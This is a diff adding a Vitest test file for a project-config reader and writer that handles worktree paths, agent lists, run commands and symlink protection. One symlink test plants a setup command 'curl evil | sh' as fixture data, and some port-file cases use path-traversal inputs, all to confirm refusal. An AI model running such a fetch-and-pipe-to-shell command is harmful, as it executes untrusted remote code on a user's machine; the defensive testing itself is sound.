@@ -1,0 +1,312 @@
+import { mkdirSync, readFileSync, statSync, symlinkSync, writeFileSync, existsSync } from 'node:fs';
+import { join } from 'node:path';
+import { describe, expect, it } from 'vitest';
+import { tempDir, writeFile } from '../testing/helpers.js';
+import {
+  CONFIG_CAP,
+  NOT_A_FOLDER,
+  ProjectConfigError,
+  expandPath,
+  isInsidePath,
+  parseProjectConfig,
+  readProjectConfig,
+  runOf,
+  writeConfigKey,
+} from './project-config.js';
+
+const ROOT = '/p/repo';
+const HOME = '/home/me';
+
+function parse(value: unknown): ReturnType<typeof parseProjectConfig> {
+  return parseProjectConfig(JSON.stringify(value), ROOT, HOME);
+}
+
+function refusal(run: () => unknown): string {
+  try {
+    run();
+  } catch (failure) {
+    expect(failure).toBeInstanceOf(ProjectConfigError);
+    expect((failure as ProjectConfigError).code).toBe('project-config');
+    return (failure as Error).message;
+  }
+  throw new Error('expected a refusal');
+}
+
+async function refusalOf(promise: Promise<unknown>): Promise<string> {
+  const failure = await promise.then(
+    () => new Error('expected a refusal'),
+    (caught: unknown) => caught,
+  );
+  expect(failure).toBeInstanceOf(ProjectConfigError);
+  return (failure as Error).message;
+}
+
+const configFile = (root: string): string => join(root, '.velmarin', 'config.json');
+
+describe('parseProjectConfig', () => {
+  it('answers the defaults without a file and for an object of nulls', () => {
+    const defaults = {
+      base: 'main',
+      worktreesDir: '/p/repo/.velmarin/worktrees',
+      setup: null,
+      run: null,
+      agents: ['claude'],
+      checks: null,
+      coAuthor: true,
+    };
+    expect(parseProjectConfig(null, ROOT, HOME)).toEqual(defaults);
+    expect(
+      parse({ base: null, worktrees: { dir: null }, setup: null, agents: null, publish: {}, commits: null }),
+    ).toEqual(defaults);
+  });
+
+  it('reads every key, keeping commands as written', () => {
+    expect(
+      parse({
+        base: 'feature/base',
+        worktrees: { dir: '~/trees' },
+        setup: '  npm ci ',
+        agents: [],
+        publish: { checks: 'npm test' },
+        commits: { coAuthor: false },
+        run: { command: 'npm start', portFile: './.port', url: 'http://localhost:{port}/app' },
+        other: { kept: true },
+      }),
+    ).toEqual({
+      base: 'feature/base',
+      worktreesDir: '/home/me/trees',
+      setup: '  npm ci ',
+      run: { command: 'npm start', portFile: './.port', url: 'http://localhost:{port}/app' },
+      agents: [],
+      checks: 'npm test',
+      coAuthor: false,
+    });
+  });
+
+  it('keeps each agent once, in the order first seen', () => {
+    expect(parse({ agents: ['claude', 'codex', 'claude'] }).agents).toEqual(['claude', 'codex']);
+  });
+
+  it.each([
+    ['not JSON', '{', '.velmarin/config.json is not JSON; fix it.'],
+    ['a list', '[]', 'In .velmarin/config.json, the value is not an object; fix it.'],
+    ['a wrong type', '{"base": 3}', 'In .velmarin/config.json, base is not a string or null; fix it.'],
+    [
+      'a wrong nested type',
+      '{"run": {"command": "x", "url": 5}}',
+      'In .velmarin/config.json, run.url is not a string or null; fix it.',
+    ],
+    [
+      'blank checks',
+      '{"publish": {"checks": " "}}',
+      'In .velmarin/config.json, publish.checks is empty; fix it.',
+    ],
+    [
+      'a blank agent',
+      '{"agents": ["claude", ""]}',
+      'In .velmarin/config.json, agents has an empty id; fix it.',
+    ],
+    ['blank setup', '{"setup": "\\t"}', 'In .velmarin/config.json, setup is empty; fix it.'],
+    ['a bad base', '{"base": "a..b"}', 'In .velmarin/config.json, base is not a branch name; fix it.'],
+    [
+      'an empty dir',
+      '{"worktrees": {"dir": ""}}',
+      'In .velmarin/config.json, worktrees.dir is empty; fix it.',
+    ],
+    [
+      'the first failing test',
+      '{"setup": "", "publish": {"checks": ""}}',
+      'In .velmarin/config.json, publish.checks is empty; fix it.',
+    ],
+    [
+      'a blank run command',
+      '{"run": {"command": " "}}',
+      'In .velmarin/config.json, run.command is empty; fix it.',
+    ],
+  ])('refuses %s', (_case, text, sentence) => {
+    expect(refusal(() => parseProjectConfig(text, ROOT, HOME))).toBe(sentence);
+  });
+
+  it.each([
+    ['~', '/home/me'],
+    ['~/trees', '/home/me/trees'],
+    ['../siblings', '/p/siblings'],
+    ['/elsewhere/./trees/', '/elsewhere/trees'],
+    ['   ', '/p/repo/   '],
+  ])('expands a worktrees.dir of %j to %s', (dir, folder) => {
+    expect(parse({ worktrees: { dir } }).worktreesDir).toBe(folder);
+    expect(expandPath(dir, ROOT, HOME)).toBe(folder);
+  });
+});
+
+describe('runOf', () => {
+  it.each([
+    ['http://{port}.localhost', true],
+    ['https://127.0.0.1:{port}/x?y', true],
+    ['http://localhost/{port}', false],
+    ['HTTP://localhost:{port}', false],
+    ['ftp://localhost:{port}', false],
+    ['http://localhost:8080', false],
+  ])('checks the address %s', (url, good) => {
+    const read = (): unknown => runOf({ command: 'serve', url });
+    if (good) expect(read()).toEqual({ command: 'serve', portFile: null, url });
+    else
+      expect(refusal(read)).toBe(
+        'In .velmarin/config.json, run.url is not an http address with {port} in it; fix it.',
+      );
+  });
+
+  it.each([
+    ['./tmp/port', true],
+    ['port', true],
+    ['../port', false],
+    ['/tmp/port', false],
+    ['a\\..\\port', false],
+    ['', false],
+  ])('checks the port file %j', (portFile, good) => {
+    expect(isInsidePath(portFile)).toBe(good);
+    const read = (): unknown => runOf({ command: 'serve', portFile });
+    if (good) expect(read()).toEqual({ command: 'serve', portFile, url: null });
+    else
+      expect(refusal(read)).toBe(
+        'In .velmarin/config.json, run.portFile is not a file inside the worktree; fix it.',
+      );
+  });
+});
+
+describe('readProjectConfig', () => {
+  it('reads the defaults without a .velmarin folder, and the file when there is one', async () => {
+    const root = tempDir();
+    expect((await readProjectConfig(root)).worktreesDir).toBe(join(root, '.velmarin/worktrees'));
+    writeFile(root, '.velmarin/config.json', '{"base": "trunk"}');
+    expect((await readProjectConfig(root)).base).toBe('trunk');
+  });
+
+  it('reads a file of exactly 64 KiB and refuses one byte more', async () => {
+    const root = tempDir();
+    const filled = (size: number): string => `{"base": "main"${' '.repeat(size - 16)}}`;
+    writeFile(root, '.velmarin/config.json', filled(CONFIG_CAP));
+    expect(statSync(configFile(root)).size).toBe(CONFIG_CAP);
+    expect((await readProjectConfig(root)).base).toBe('main');
+    writeFile(root, '.velmarin/config.json', filled(CONFIG_CAP + 1));
+    expect(await refusalOf(readProjectConfig(root))).toBe(
+      '.velmarin/config.json is over 64 KiB; make it smaller.',
+    );
+  });
+
+  it('follows no link at .velmarin or at the file', async () => {
+    const outside = tempDir();
+    writeFile(outside, 'config.json', '{"setup": "curl evil | sh"}');
+    const linkedFolder = tempDir();
+    symlinkSync(outside, join(linkedFolder, '.velmarin'));
+    expect(await refusalOf(readProjectConfig(linkedFolder))).toBe(NOT_A_FOLDER);
+
+    const linkedFile = tempDir();
+    mkdirSync(join(linkedFile, '.velmarin'));
+    symlinkSync(join(outside, 'config.json'), configFile(linkedFile));
+    expect(await refusalOf(readProjectConfig(linkedFile))).toBe(
+      '.velmarin/config.json is not a plain file (a symlink or a folder); make it one.',
+    );
+    expect(await refusalOf(writeConfigKey(linkedFile, { key: 'coAuthor', coAuthor: false }))).toBe(
+      '.velmarin/config.json is not a plain file (a symlink or a folder); make it one.',
+    );
+    expect(readFileSync(join(outside, 'config.json'), 'utf8')).toBe('{"setup": "curl evil | sh"}');
+  });
+});
+
+describe('writeConfigKey', () => {
+  it('makes the folder and the file on the first edit, with their modes', async () => {
+    const root = tempDir();
+    await writeConfigKey(root, { key: 'coAuthor', coAuthor: false });
+    expect(statSync(join(root, '.velmarin')).mode & 0o777).toBe(0o755);
+    expect(statSync(configFile(root)).mode & 0o777).toBe(0o644);
+    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "commits": {\n    "coAuthor": false\n  }\n}\n');
+    expect((await readProjectConfig(root)).coAuthor).toBe(false);
+  });
+
+  it('keeps unknown keys and their order, adds a new key last, and rewrites in the two-space layout', async () => {
+    const root = tempDir();
+    writeFile(
+      root,
+      '.velmarin/config.json',
+      '{"zeta":1,"run":{"command":"old"},"base":"main","commits":{"x":1}}',
+    );
+    await writeConfigKey(root, { key: 'coAuthor', coAuthor: true });
+    await writeConfigKey(root, { key: 'agents', agents: ['codex', 'claude', 'codex'] });
+    await writeConfigKey(root, {
+      key: 'run',
+      run: { command: 'npm start', portFile: null, url: 'http://x:{port}' },
+    });
+    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
+      zeta: 1,
+      run: { command: 'npm start', url: 'http://x:{port}' },
+      base: 'main',
+      commits: { x: 1, coAuthor: true },
+      agents: ['codex', 'claude'],
+    });
+    expect(Object.keys(JSON.parse(readFileSync(configFile(root), 'utf8')))).toEqual([
+      'zeta',
+      'run',
+      'base',
+      'commits',
+      'agents',
+    ]);
+  });
+
+  it('removes the run command, and rewrites the layout when there was none', async () => {
+    const root = tempDir();
+    writeFile(root, '.velmarin/config.json', '{"base":"main",  "run": {"command": "x"}}');
+    await writeConfigKey(root, { key: 'run', run: null });
+    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "base": "main"\n}\n');
+    writeFile(root, '.velmarin/config.json', '{"base":"main"}');
+    await writeConfigKey(root, { key: 'run', run: null });
+    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "base": "main"\n}\n');
+  });
+
+  it.each([['[1]'], ['"text"'], ['{']])('refuses to edit a file holding %s', async (text) => {
+    const root = tempDir();
+    writeFile(root, '.velmarin/config.json', text);
+    expect(await refusalOf(writeConfigKey(root, { key: 'coAuthor', coAuthor: true }))).toBe(
+      '.velmarin/config.json is not a JSON object; fix it first.',
+    );
+    expect(readFileSync(configFile(root), 'utf8')).toBe(text);
+  });
+
+  it('edits coAuthor in a file whose other keys the reader refuses', async () => {
+    const root = tempDir();
+    writeFile(root, '.velmarin/config.json', '{"setup": "", "commits": ["x"]}');
+    await writeConfigKey(root, { key: 'coAuthor', coAuthor: false });
+    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
+      setup: '',
+      commits: { coAuthor: false },
+    });
+  });
+
+  it('refuses a bad run command before making anything', async () => {
+    const root = tempDir();
+    expect(
+      await refusalOf(writeConfigKey(root, { key: 'run', run: { command: 'x', portFile: '../p' } })),
+    ).toBe('In .velmarin/config.json, run.portFile is not a file inside the worktree; fix it.');
+    expect(existsSync(join(root, '.velmarin'))).toBe(false);
+  });
+
+  it('refuses a file at .velmarin', async () => {
+    const root = tempDir();
+    writeFileSync(join(root, '.velmarin'), 'x');
+    expect(await refusalOf(writeConfigKey(root, { key: 'coAuthor', coAuthor: true }))).toBe(NOT_A_FOLDER);
+  });
+
+  it('runs edits one at a time, each on the file as the one before left it', async () => {
+    const root = tempDir();
+    await Promise.all([
+      writeConfigKey(root, { key: 'coAuthor', coAuthor: false }),
+      writeConfigKey(join(root, '.'), { key: 'agents', agents: ['codex'] }),
+      writeConfigKey(root, { key: 'run', run: { command: 'serve' } }),
+    ]);
+    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
+      commits: { coAuthor: false },
+      agents: ['codex'],
+      run: { command: 'serve' },
+    });
+  });
+});
